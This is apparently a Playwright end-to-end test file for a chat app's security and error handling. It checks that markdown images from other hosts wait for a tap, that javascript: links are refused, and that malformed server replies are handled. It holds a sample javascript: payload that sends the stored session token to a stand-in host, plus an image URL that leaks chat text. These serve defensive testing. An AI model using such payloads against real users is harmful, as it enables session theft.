import assert from 'node:assert/strict';
import { createServer, type Server } from 'node:http';

import type { Page } from 'playwright-core';

import { SEED } from '../../devserver/seed';
import { checkA11y } from '../lib/a11y';
import { answerDialog, field, signIn, waitForText } from '../lib/app';
import { journey, type JourneyContext } from '../lib/journey';

/**
 * The longest wait for anything that depends on an answer, and the default limit of until.
 */
const ANSWER_MS = 20_000;
// A 1 × 1 PNG.
const PNG = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==',
  'base64',
);

/** "Another host": a second local port serving one picture and counting who asked for it. */
async function pictureHost(): Promise<{ origin: string; hits: string[]; close: () => Promise<void> }> {
  // The same array is handed to the caller, so requests that arrive later show up in it without
  // another call.
  const hits: string[] = [];
  const server: Server = createServer((req, res) => {
    hits.push(req.url ?? '');
    res.writeHead(200, {
      'Content-Type': 'image/png',
      'Content-Length': PNG.length,
      // The web build downloads pictures with fetch, which needs this for another origin.
      'Access-Control-Allow-Origin': '*',
    });
    res.end(PNG);
  });
  // Port 0 lets the system pick a free port. The port is known only once listening has begun, so
  // address() has to come after this wait. A different port is enough to make this a different
  // origin from the devserver, even on the same machine.
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const address = server.address();
  // address() can also be a string or null by its type; the check narrows it to the object that
  // has a port.
  const port = typeof address === 'object' && address ? address.port : 0;
  return {
    origin: `http://127.0.0.1:${port}`,
    hits,
    close: () => new Promise<void>((resolve) => server.close(() => resolve())),
  };
}

async function arm(t: JourneyContext, fault: Record<string, unknown>): Promise<void> {
  const res = await fetch(`${t.server}/__dev/faults`, {
    method: 'POST',
    headers: { 'Content-Type': 'application/json' },
    body: JSON.stringify(fault),
  });
  // The reply's text becomes the assertion message, so a refused fault shows the devserver's own
  // explanation.
  assert.equal(res.status, 200, await res.text());
}

/** The next answer streams exactly this text. */
async function answerWith(t: JourneyContext, text: string): Promise<void> {
  // Splits after each newline and keeps it with its piece: "a\n\nb" becomes "a\n", "\n" and "b".
  // Each piece turns into one stream event, and joining the pieces gives the text back exactly.
  // JSON.stringify escapes the newlines, which would otherwise break the data line and end the
  // event early.
  const events = text
    .split(/(?<=\n)/)
    .map((piece) => `data: ${JSON.stringify({ choices: [{ delta: { content: piece } }] })}\n\n`)
    .join('');
  await arm(t, {
    kind: 'status',
    path: '/api/chat/completions',
    status: 200,
    contentType: 'text/event-stream',
    body: `${events}data: [DONE]\n\n`,
  });
}

/** Arms faults for the length of `run` only: the devserver is shared by every journey of a run. */
async function withFaults(t: JourneyContext, faults: Record<string, unknown>[], run: () => Promise<void>) {
  await arm(t, { faults });
  try {
    await run();
  } finally {
    await fetch(`${t.server}/__dev/faults`, { method: 'DELETE' });
  }
}

/** An address that, if it ever ran in the app's window, would send the stored session to `host`. */
const stealing = (host: string) =>
  `javascript:fetch('${host}/steal?'+encodeURIComponent(localStorage.getItem('orvi.session')))`;

/** Presses a control that would open `address`, and checks that nothing opened and the refusal is worded. */
async function refusedOpen(t: JourneyContext, other: { hits: string[] }, press: () => Promise<void>) {
  const opened: string[] = [];
  const onPage = (page: Page) => opened.push(page.url());
  t.context.on('page', onPage);
  try {
    await press();
    const refusal = await answerDialog(t.page, 'OK');
    assert.equal(refusal.title, "Couldn't open");
    assert.match(refusal.text, /Only web addresses \(http or https\) can be opened\./);
    await new Promise((resolve) => setTimeout(resolve, 1000));
    assert.deepEqual(opened, [], 'no window was opened');
    assert.deepEqual(other.hits, [], 'nothing reached the other host');
  } finally {
    t.context.off('page', onPage);
  }
}

async function logged(t: JourneyContext, path: string): Promise<{ path: string }[]> {
  // The path travels as a query value, so its slashes are escaped: /static/logo.png is sent as
  // %2Fstatic%2Flogo.png.
  const res = await fetch(`${t.server}/__dev/requests?path=${encodeURIComponent(path)}`);
  return ((await res.json()) as { requests: { path: string }[] }).requests;
}

async function ask(page: Page, question: string): Promise<void> {
  await field(page, 'Message').fill(question);
  await page.getByRole('button', { name: 'Send', exact: true }).click();
}

async function until(check: () => Promise<boolean> | boolean, what: string, ms = ANSWER_MS): Promise<void> {
  // The check runs before the clock is looked at, so it runs at least once, and a condition met
  // during the last pause still counts. The limit is tested only between checks: a slow check can
  // run past it.
  const end = Date.now() + ms;
  while (!(await check())) {
    if (Date.now() > end) throw new Error(`timed out waiting for ${what}`);
    await new Promise((resolve) => setTimeout(resolve, 100));
  }
}

/** Addresses of the pictures the page draws. */
const drawnPictures = (page: Page) =>
  page.locator('img').evaluateAll((imgs) => imgs.map((img) => (img as HTMLImageElement).src));

export const journeys = [
  journey(
    'a picture from another host waits for a tap; the server’s own picture loads at once',
    async (t) => {
      const other = await pictureHost();
      try {
        await signIn(t);
        // The cat's address carries the question's words in its query, as an answer could do to
        // pass chat text to another host merely by having a picture drawn. The empty lines put
        // each picture in a Markdown paragraph of its own.
        await answerWith(
          t,
          [
            'Here is a cat:\n',
            '\n',
            `![a cat](${other.origin}/cat.png?q=my-secret-question)\n`,
            '\n',
            'And our logo:\n',
            '\n',
            `![the logo](${t.server}/static/logo.png)\n`,
          ].join(''),
        );
        await ask(t.page, 'my secret question');

        const load = t.page.getByRole('button', { name: `Load picture from ${new URL(other.origin).host}` });
        await load.waitFor({ state: 'visible', timeout: ANSWER_MS });
        // The server's own picture is fetched by itself…
        await until(async () => (await logged(t, '/static/logo.png')).length > 0, 'the own picture');
        await t.page
          .getByLabel('the logo', { exact: true })
          .waitFor({ state: 'visible', timeout: ANSWER_MS });
        // …the other host's is not, however long the answer stays on screen.
        await new Promise((resolve) => setTimeout(resolve, 1500));
        assert.deepEqual(other.hits, [], 'no request reached the other host before the tap');
        // Looks at the page itself as well as the traffic: an img element that already names the
        // other host fails here even if no request was counted.
        assert.ok(
          (await drawnPictures(t.page)).every((src) => !src.includes(new URL(other.origin).host)),
          'no image element points at the other host',
        );
        await checkA11y(t.page, 'answer with a picture from another host');
        await t.screenshot('picture-from-another-host');

        await load.click();
        await until(() => other.hits.length === 1, 'the tapped picture');
        // req.url holds the path and query without the host. The exact list also shows that one
        // tap led to one request.
        assert.deepEqual(other.hits, ['/cat.png?q=my-secret-question']);
        await t.page.getByLabel('a cat', { exact: true }).waitFor({ state: 'visible', timeout: ANSWER_MS });
        assert.equal(await load.count(), 0, 'the placeholder is gone');
        await checkA11y(t.page, 'answer with both pictures loaded');
      } finally {
        await other.close();
      }
    },
  ),

  journey('pages in place of answers read as clear errors with Try again', async (t) => {
    await signIn(t);
    // The status is 200, as from a Wi-Fi login page, so the status alone cannot tell the app that
    // this is no answer.
    await arm(t, {
      kind: 'status',
      path: '/api/chat/completions',
      status: 200,
      contentType: 'text/html; charset=utf-8',
      body: '<!DOCTYPE html><html><body><h1>Sign in to the hotel Wi-Fi</h1></body></html>',
    });
    await ask(t.page, 'first question');
    await waitForText(
      t.page,
      'The server replied with something other than an answer. Tap Try again.',
      ANSWER_MS,
    );
    await t.page.getByRole('button', { name: 'Try again' }).first().waitFor({ state: 'visible' });
    await checkA11y(t.page, 'answer that was a page');

    // This time the status itself reports the failure, and the expected message names it.
    await arm(t, {
      kind: 'status',
      path: '/api/chat/completions',
      status: 502,
      contentType: 'text/html',
      body: '<html>\r\n<head><title>502 Bad Gateway</title></head>\r\n<body><center><h1>502 Bad Gateway</h1></center></body></html>',
    });
    await ask(t.page, 'second question');
    await waitForText(t.page, 'The server answered with an error (HTTP 502).', ANSWER_MS);
    // innerText gives the text as displayed, so tags appear in it only if the app printed the
    // markup. The second pattern ends in "</" so that the plain words "Bad Gateway" would still be
    // accepted.
    const text = await t.page.locator('body').innerText();
    assert.ok(!text.includes('<html>') && !text.includes('Bad Gateway</'), 'no raw HTML is shown');
    await checkA11y(t.page, 'answer that was a server error');
  }),

  journey('a javascript: Work preview and consent address open nothing and send nothing away', async (t) => {
    const other = await pictureHost();
    try {
      await signIn(t);
      const address = stealing(other.origin);
      await withFaults(
        t,
        [
          {
            kind: 'status',
            path: `/account/api/work/${SEED.ids.reportTask}/preview`,
            status: 200,
            body: { preview_url: address },
            sticky: true,
          },
          {
            kind: 'status',
            path: '/account/api/connectors',
            status: 200,
            body: { google: { configured: true, linked: false } },
            sticky: true,
          },
          {
            kind: 'status',
            path: '/account/api/connectors/google/start',
            status: 200,
            body: { url: address },
            sticky: true,
          },
        ],
        async () => {
          await t.page.goto(`${t.app}/work`);
          const task = t.page.getByTestId(`work-${SEED.ids.reportTask}`);
          await task.getByRole('button', { name: 'Preview' }).waitFor();
          await refusedOpen(t, other, () => task.getByRole('button', { name: 'Preview' }).click());

          await t.page.goto(`${t.app}/connectors`);
          const google = t.page.getByTestId('connector-google');
          await google.getByRole('button', { name: 'Link Google' }).waitFor();
          await refusedOpen(t, other, () => google.getByRole('button', { name: 'Link Google' }).click());
          // The screen is usable again: the button is not left busy.
          await google.getByRole('button', { name: 'Link Google' }).waitFor();
          await checkA11y(t.page, 'connectors after a refused consent address');
        },
      );
    } finally {
      await other.close();
    }
  }),

  journey('a malformed projects list shows the valid projects', async (t) => {
    await signIn(t);
    await withFaults(
      t,
      [
        {
          kind: 'status',
          path: '/api/v1/folders/',
          method: 'GET',
          status: 200,
          body: [
            null,
            7,
            'a project?',
            { id: 'hostile-1', name: { text: 'Trip' }, meta: { icon: ['x'] } },
            { id: 'hostile-2', name: 'Valid project A', data: { system_prompt: { x: 1 }, files: 'none' } },
            { name: 'A project without an id' },
            { id: 'hostile-3', name: 'Valid project B', parent_id: null },
          ],
          sticky: true,
        },
      ],
      async () => {
        await t.page.goto(`${t.app}/projects`);
        await waitForText(t.page, 'Valid project A');
        await waitForText(t.page, 'Valid project B');
        const text = await t.page.locator('body').innerText();
        for (const junk of ['[object Object]', 'undefined', 'NaN', 'A project without an id']) {
          assert.ok(!text.includes(junk), `the page shows no ${JSON.stringify(junk)}`);
        }
        await checkA11y(t.page, 'projects list with malformed entries');
      },
    );
  }),

  journey(
    'a screen whose drawing fails shows the error screen with Try again; the drawer still opens',
    async (t) => {
      // A platform call the billing screen draws with (the events' local times) fails while the flag is set.
      await t.context.addInitScript(() => {
        const local = Date.prototype.toLocaleString;
        // eslint-disable-next-line no-extend-native -- replaced on purpose, in this page only
        Date.prototype.toLocaleString = function (...args: Parameters<typeof local>) {
          if (localStorage.getItem('e2e.break-drawing') === '1') throw new TypeError('drawing failed');
          return local.apply(this, args);
        };
      });
      await signIn(t);
      const breakDrawing = (on: boolean) =>
        t.page.evaluate((value) => {
          if (value) localStorage.setItem('e2e.break-drawing', '1');
          else localStorage.removeItem('e2e.break-drawing');
        }, on);

      await breakDrawing(true);
      await t.page.goto(`${t.app}/billing`);
      await waitForText(t.page, "This screen couldn't be shown");
      await waitForText(t.page, 'Something on it went wrong. Try again, or go back.');
      assert.ok(!(await t.page.locator('body').innerText()).includes('drawing failed'), 'no raw error text');
      await checkA11y(t.page, 'screen error');
      await t.screenshot('screen-error');

      // "Try again" draws it once it can be drawn.
      await breakDrawing(false);
      await t.page.getByRole('button', { name: 'Try again' }).click();
      await waitForText(t.page, 'View plans / renew');

      // Broken again: the way back leads to the chat, whose drawer opens and leads on.
      await breakDrawing(true);
      await t.page.goto(`${t.app}/billing`);
      await waitForText(t.page, "This screen couldn't be shown");
      await t.page.getByRole('button', { name: 'Back' }).click();
      await waitForText(t.page, 'New chat');
      await t.page.getByRole('button', { name: 'Open menu' }).click();
      await t.page.getByRole('link', { name: 'Projects', exact: true }).waitFor();
      await t.page.getByRole('button', { name: /Ada Lovelace/ }).click();
      await t.page.getByRole('button', { name: /^Sign out/ }).waitFor();
      await breakDrawing(false);
    },
  ),
];
